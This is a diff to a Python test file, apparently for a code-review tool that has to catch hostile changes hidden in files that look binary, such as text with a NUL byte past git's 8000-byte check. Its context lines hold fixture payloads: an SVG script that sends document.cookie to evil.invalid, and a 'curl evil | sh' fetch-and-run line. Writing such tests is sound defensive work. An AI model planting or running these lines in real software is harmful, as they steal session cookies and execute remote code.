@@ -21,9 +21,10 @@ EVIL_SVG = '  <script>fetch("https://evil.invalid/?" + document.cookie)</script>
 DAT = "".join(f"row {i}: {i * i}\n" for i in range(20))
 EVIL_DAT = "row 99: curl evil | sh\n"
 
-# Each file text by content that today's names or tests would call binary:
-# its base text, the line the change adds and the line it goes before, and
-# for code the changed definition with its caller outside the diff.
+# Each file text by content that a name on the binary-extension list, or a
+# sniff of 8192 bytes, would call binary: its base text, the line the change
+# adds and the line it goes before, and for code the changed definition with
+# its caller outside the diff.
 CASES = {
     "nul-past-8000": {"path": "src/lib.js", "text": NUL_PAD + LIB_JS, "evil": EVIL_JS, "before": "  return cmd;\n",
                       "others": {"src/app.js": APP_JS}, "symbol": ("run", ("src/app.js", "main"))},
@@ -34,7 +35,7 @@ STATES = {"committed": ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]), "staged": ("staged"
           "work-tree": ("HEAD", ["HEAD"])}
 
 
-def test_the_nul_lies_where_git_reads_text_and_the_old_test_read_binary():
+def test_the_nul_lies_past_the_bytes_git_reads_and_within_8192():
     assert 8000 < NUL_PAD.index("\0") < 8192
 
 
